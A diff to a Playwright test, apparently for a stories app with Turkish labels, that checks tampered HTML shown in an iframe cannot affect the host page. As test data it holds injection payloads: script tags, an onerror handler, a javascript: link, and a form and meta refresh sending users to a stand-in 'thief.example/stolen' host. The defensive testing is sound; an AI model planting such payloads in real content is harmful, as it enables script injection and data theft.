@@ -103,22 +103,33 @@ test('after the last story of a bubble comes the next bubble', async ({ page }) 
 test('details that somebody has tampered with have no power over the app', async ({ page }) => {
   const detail = `<p>Merhaba</p>
     <script>top.reached = 'script'</script>
+    <meta http-equiv="refresh" content="0; url=https://thief.example/stolen">
     <img src="x:" onerror="top.reached = 'picture'">
-    <a href="javascript:top.reached = 'link'">Bağlantı</a>
-    <a href="/stolen" target="_top">Çıkış</a>
-    <form action="https://thief.example/stolen"><button>Gönder</button></form>`;
+    <a href="javascript:top.reached = 'link'">Hediye</a>
+    <form action="https://thief.example/stolen"><button>Gönder</button></form>
+    <a href="https://ornek.example/" target="_top">Koşullar</a>`;
   await offerOnly(page, { header: 'Tuzak', detail });
   const stolen: string[] = [];
   page.on('request', (request) => {
     if (request.url().includes('stolen')) stolen.push(request.url());
   });
+  const body = `<p></p><script>
+    document.querySelector('p').textContent = 'Bir sayfa';
+    top.reached = 'page';
+  </script>`;
+  await page.route('https://ornek.example/', (route) =>
+    route.fulfill({ contentType: 'text/html', body }),
+  );
 
   await skipOnboarding(page);
   await openStories(page, 0);
   await page.getByText('Detayları Gör').click();
   const details = page.frameLocator('iframe');
-  for (const trap of ['Bağlantı', 'Çıkış', 'Gönder']) await details.getByText(trap).click();
+  for (const trap of ['Hediye', 'Gönder']) await details.getByText(trap).click();
   await expect(details.getByText('Merhaba')).toBeVisible();
+
+  await details.getByText('Koşullar').click();
+  await expect(details.getByText('Bir sayfa')).toBeVisible();
   expect(await page.evaluate(() => 'reached' in window)).toBe(false);
   expect(stolen).toEqual([]);
 });
